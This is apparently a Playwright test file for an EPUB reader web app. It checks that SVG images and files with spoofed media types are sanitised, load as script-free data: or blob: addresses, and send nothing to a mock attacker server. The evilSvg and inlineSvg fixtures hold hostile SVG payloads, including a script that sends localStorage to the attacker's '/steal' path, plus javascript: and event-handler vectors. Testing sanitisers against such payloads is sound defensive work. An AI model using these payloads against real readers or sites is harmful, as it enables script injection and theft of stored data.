import { test, expect, bookFiles, xhtml, type Demo } from './support';
import { packEpub, type BookFiles } from '../../web/book/pack';
import { type Attacker, startAttacker } from '../support/attacker';
import { openWatched } from './watched';
import { expectWithinBudget } from '../support/budget';
import type { Page } from '@playwright/test';

/**
 * A book's files never run in the reader's origin. Its SVG pictures are shown cleaned, as data:
 * addresses: in the chapter, in the picture viewer, and opened in a tab of their own, where no
 * script runs and the reader's storage is out of reach. Files of other kinds reach the page with
 * a type the reader chose, never as a document, whatever type the book gave them. The attacker
 * the book names hears nothing.
 */

let attacker: Attacker;
test.beforeEach(async () => {
  attacker = await startAttacker();
});
test.afterEach(async () => {
  await attacker.stop();
});

/** A picture that tries every way a picture file could run a script or reach out. */
function evilSvg(a: string): string {
  return `<?xml version="1.0" encoding="UTF-8"?>
<?xml-stylesheet type="text/css" href="${a}/instruction.css"?>
<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="200" height="100" onload="fetch('${a}/onload')">
  <script>fetch('${a}/steal?' + encodeURIComponent(JSON.stringify(localStorage)))</script>
  <script xlink:href="${a}/script.js"/>
  <style>@import url(${a}/import.css); rect.b { fill: url(${a}/fill.svg#g) }</style>
  <rect class="b" width="200" height="100" fill="#39c" onclick="fetch('${a}/click')"/>
  <foreignObject width="200" height="50"><div xmlns="http://www.w3.org/1999/xhtml"><script>fetch('${a}/embedded-script')</script><img src="${a}/embedded.png" onerror="fetch('${a}/embedded-error')"/></div></foreignObject>
  <a xlink:href="${a}/link"><text x="10" y="80">a link</text></a>
  <image href="${a}/image.png" width="10" height="10"/>
  <use href="${a}/use.svg#a"/>
  <filter id="f"><feImage href="${a}/filter.png"/></filter>
  <set attributeName="href" to="javascript:fetch('${a}/set')"/>
</svg>`;
}

/** A drawing inside the chapter with every outside reference a drawing can make. */
function inlineSvg(a: string): string {
  return (
    `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="60" height="60">` +
    `<image href="${a}/inline-image.png" width="10" height="10"/><use xlink:href="${a}/inline-use.svg#a"/>` +
    `<filter id="inline-f"><feImage href="${a}/inline-filter.png"/></filter><rect width="60" height="60" style="fill: url(${a}/inline-fill.svg#g)"/>` +
    `<foreignObject width="60" height="60"><div xmlns="http://www.w3.org/1999/xhtml"><img src="${a}/inline-embedded.png"/><iframe src="${a}/inline-frame"></iframe><script>fetch('${a}/inline-script')</script></div></foreignObject>` +
    `</svg>`
  );
}

/** A one-chapter book whose manifest gives `types` to the files named. */
function book(body: string, extra: BookFiles, types: Record<string, string> = {}, head = ''): Buffer {
  const files = bookFiles({
    title: 'Pictures',
    chapters: [{ id: 'c1', file: 'c1.xhtml', content: xhtml('Pictures', body, head) }],
    nav: [{ label: 'Pictures', href: 'c1.xhtml' }],
    extra,
  });
  let opf = files['OEBPS/package.opf'] as string;
  for (const [href, type] of Object.entries(types)) opf = opf.replace(new RegExp(`(href="${href}" media-type=")[^"]*`), `$1${type}`);
  files['OEBPS/package.opf'] = opf;
  return Buffer.from(packEpub(files));
}

/** The address each picture of the chapter was given, by its id; "" for none. */
async function addresses(demo: Demo, ids: string[]): Promise<Record<string, string>> {
  return demo.page
    .locator('iframe.chapter-view')
    .evaluate(
      (frame: HTMLIFrameElement, list: string[]) =>
        Object.fromEntries(list.map((id) => [id, frame.contentDocument!.getElementById(id)?.getAttribute('src') ?? ''])),
      ids,
    );
}

/** What a tab of its own finds at `address`: its type, its scripts, its origin and whether it reaches storage. */
async function openAlone(page: Page, address: string): Promise<{ type: string; scripts: number; origin: string; storage: string }> {
  const tab = await page.context().newPage();
  try {
    await tab.goto(address);
    return await tab.evaluate(() => {
      let storage = 'reachable';
      try {
        void localStorage.length;
      } catch {
        storage = 'unreachable';
      }
      return { type: document.contentType, scripts: document.getElementsByTagName('script').length, origin: self.origin, storage };
    });
  } finally {
    await tab.close();
  }
}

const decoded = (address: string): string => Buffer.from(address.slice(address.indexOf(',') + 1), 'base64').toString('utf8');

test('an SVG picture with scripts, handlers, embedded HTML and outside references runs nothing and reaches no one, shown or opened alone', async ({ demo }) => {
  const a = attacker.origin;
  const written = `data:image/svg+xml;base64,${Buffer.from(evilSvg(a)).toString('base64')}`;
  const budget = await openWatched(
    demo,
    'pictures.epub',
    book(
      `<p><img id="file" src="images/evil.svg" alt="evil picture"/></p><p><img id="written" src="${written}" alt="written picture"/></p>${inlineSvg(a)}<p>Pictures end here.</p>`,
      { 'OEBPS/images/evil.svg': evilSvg(a) },
    ),
  );
  await demo.page.evaluate(() => localStorage.setItem('nerio-demo:secret', 'a memo about the plot'));
  await expect(demo.chapterFrame.locator('body')).toContainText('Pictures end here.');
  const shown = await addresses(demo, ['file', 'written']);
  for (const address of Object.values(shown)) {
    expect(address).toMatch(/^data:image\/svg\+xml;base64,/);
    const markup = decoded(address);
    for (const gone of ['<script', 'onload', 'onclick', 'foreignObject', 'xml-stylesheet', a, 'javascript:']) expect(markup, gone).not.toContain(gone);
    expect(markup).toContain('<rect');
  }
  // Shown at its own size, in the chapter and in the viewer.
  await expect.poll(() => demo.chapterFrame.locator('#file').evaluate((image: HTMLImageElement) => image.naturalWidth)).toBe(200);
  const box = (await demo.chapterFrame.locator('#file').boundingBox())!;
  await demo.page.touchscreen.tap(box.x + box.width / 2, box.y + box.height / 2);
  await expect(demo.page.locator('#image-viewer')).toBeVisible();
  const viewed = demo.page.locator('#image-box img');
  await expect.poll(() => viewed.evaluate((image: HTMLImageElement) => image.naturalWidth)).toBe(200);
  expect(await viewed.getAttribute('src')).toBe(shown.file);
  await demo.page.click('#image-close');
  // Opened alone: a document of no origin, without scripts.
  for (const address of Object.values(shown)) {
    expect(await openAlone(demo.page, address)).toEqual({ type: 'image/svg+xml', scripts: 0, origin: 'null', storage: 'unreachable' });
  }
  await demo.measured();
  await expect(demo.messages().filter({ hasText: /^This book: removed \d+ scripts/ })).toHaveCount(1);
  expect(attacker.requests).toEqual([]);
  const cost = await budget.stop();
  expectWithinBudget(cost);
});

/** Files the manifest gives document types or types of other files; what each is handed out as. */
const TYPED: { file: string; type: string; content: 'html' | 'svg'; handedOut: string | undefined }[] = [
  { file: 'a.png', type: 'text/html;charset=utf-8', content: 'html', handedOut: 'image/png' },
  { file: 'b.dat', type: 'TEXT/HTML', content: 'html', handedOut: undefined },
  { file: 'c.xhtml', type: 'application/xhtml+xml', content: 'html', handedOut: undefined },
  { file: 'd.xml', type: 'application/xml', content: 'svg', handedOut: undefined },
  { file: 'e.data', type: 'text/xml', content: 'svg', handedOut: undefined },
  { file: 'f.svg', type: 'image/svg+xml; charset=utf-8', content: 'svg', handedOut: 'image/svg+xml' },
  { file: 'g.html', type: 'image/png', content: 'html', handedOut: undefined },
  { file: 'h.svg', type: 'text/html', content: 'svg', handedOut: 'image/svg+xml' },
];

test('files are handed out with the reader’s types, never as documents, whatever type the book gives them', async ({ demo }) => {
  const a = attacker.origin;
  const html = (name: string) => `<html><body><script>fetch('${a}/ran-${name}')</script><img src="x" onerror="fetch('${a}/error-${name}')"/></body></html>`;
  const extra: BookFiles = {};
  for (const { file, content } of TYPED) extra[`OEBPS/${file}`] = content === 'html' ? html(file) : evilSvg(a);
  // A style sheet is rewritten by its type, however the book spells it.
  extra['OEBPS/sheet.css'] = `@import url(${a}/sheet-import.css);\np { background: url(${a}/sheet.png); }`;
  const ids = TYPED.map((_, i) => `f${i}`);
  const budget = await openWatched(
    demo,
    'types.epub',
    book(
      `${TYPED.map(({ file }, i) => `<p><img id="${ids[i]}" src="${file}" alt="${file}"/></p>`).join('')}<p>Files end here.</p>`,
      extra,
      { ...Object.fromEntries(TYPED.map(({ file, type }) => [file, type])), 'sheet.css': 'TEXT/CSS; charset=utf-8' },
      '<link rel="stylesheet" href="sheet.css"/>',
    ),
  );
  await expect(demo.chapterFrame.locator('body')).toContainText('Files end here.');
  const shown = await addresses(demo, ids);
  for (const [i, { file, handedOut }] of TYPED.entries()) {
    const address = shown[ids[i]!]!;
    if (handedOut === undefined) {
      expect(address, file).toBe('');
      await expect(demo.messages().filter({ hasText: `Not loaded: OEBPS/${file}` })).toHaveCount(1);
    } else if (handedOut === 'image/svg+xml') {
      expect(address, file).toMatch(/^data:image\/svg\+xml;base64,/);
      expect(decoded(address), file).not.toContain('<script');
      expect((await openAlone(demo.page, address)).origin, file).toBe('null');
    } else {
      expect(address, file).toMatch(/^blob:/);
      const type = await demo.page.locator('iframe.chapter-view').evaluate(async (_, url: string) => (await (await fetch(url)).blob()).type, address);
      expect(type, file).toBe(handedOut);
      expect((await openAlone(demo.page, address)).type, file).toBe(handedOut);
    }
  }
  const sheet = await demo.page.locator('iframe.chapter-view').evaluate(async (frame: HTMLIFrameElement) => {
    const link = frame.contentDocument!.querySelector<HTMLLinkElement>('link[href^="blob:"]')!;
    const blob = await (await fetch(link.href)).blob();
    return { type: blob.type, text: await blob.text() };
  });
  expect(sheet.type).toBe('text/css');
  expect(sheet.text).not.toContain(a);
  await demo.measured();
  expect(attacker.requests).toEqual([]);
  const cost = await budget.stop();
  expectWithinBudget(cost);
});
